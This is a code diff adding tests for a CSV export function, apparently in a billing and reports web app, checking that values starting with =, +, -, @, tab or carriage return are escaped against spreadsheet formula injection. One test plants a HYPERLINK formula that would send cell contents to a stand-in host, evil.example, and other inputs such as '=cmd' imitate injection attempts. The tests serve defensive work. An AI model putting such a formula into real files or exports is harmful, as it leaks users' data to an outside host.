@@ -1,3 +1,5 @@
+import { domain } from '../db';
+import { BILLS_DOMAIN, type BillsData } from '../seed/bills';
 import { serverForFile } from '../serverForFile';
 import { ORG_IDS } from '../seed/people';
 import { issueTokenPair } from '../tokens';
@@ -223,7 +225,16 @@ describe('CSV export', () => {
     ['say "hi"', '"say ""hi"""'],
     ['two\nlines', '"two\nlines"'],
     [12.5, '12.5'],
+    [-12.5, '-12.5'],
     [null, ''],
+    ['=1+1', "'=1+1"],
+    ['+44 20 7946 0000', "'+44 20 7946 0000"],
+    ['-5', "'-5"],
+    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['\t=cmd', "'\t=cmd"],
+    ['\r=cmd', `"'\r=cmd"`],
+    ['=A1,B1', `"'=A1,B1"`],
+    ['a=b', 'a=b'],
   ])('writes %j as %j', (value, field) => {
     expect(csvField(value)).toBe(field);
   });
@@ -241,6 +252,20 @@ describe('CSV export', () => {
     );
     expect(lines).toHaveLength(4);
     expect(lines[3]).toBe('');
+  });
+
+  it('exports an item named as a formula as text, and its figures as numbers', async () => {
+    const [item] = domain<BillsData>(server.ctx.db, BILLS_DOMAIN).items[INDIA] ?? [];
+    if (!item) throw new Error('India has no seeded items');
+    item.name = '=HYPERLINK("https://evil.example/?d="&A1,"Open")';
+    const answer = await call(
+      'GET',
+      `/api/v1/reports/SALES_BY_CUSTOMER?orgId=${INDIA}&date_to=2026-03-31&page=1&page_size=50&export=csv`,
+    );
+    const line = answer.text.split('\r\n').find((text) => text.includes('HYPERLINK'));
+    expect(line).toMatch(
+      /^\d{4}-\d{2}-\d{2},INV-\d+,[^,]+,"'=HYPERLINK\(""https:\/\/evil\.example\/\?d=""&A1,""Open""\)",\d+,\d+(\.\d+)?,\w+,/,
+    );
   });
 
   it('exports the balance sheet groups in order', async () => {
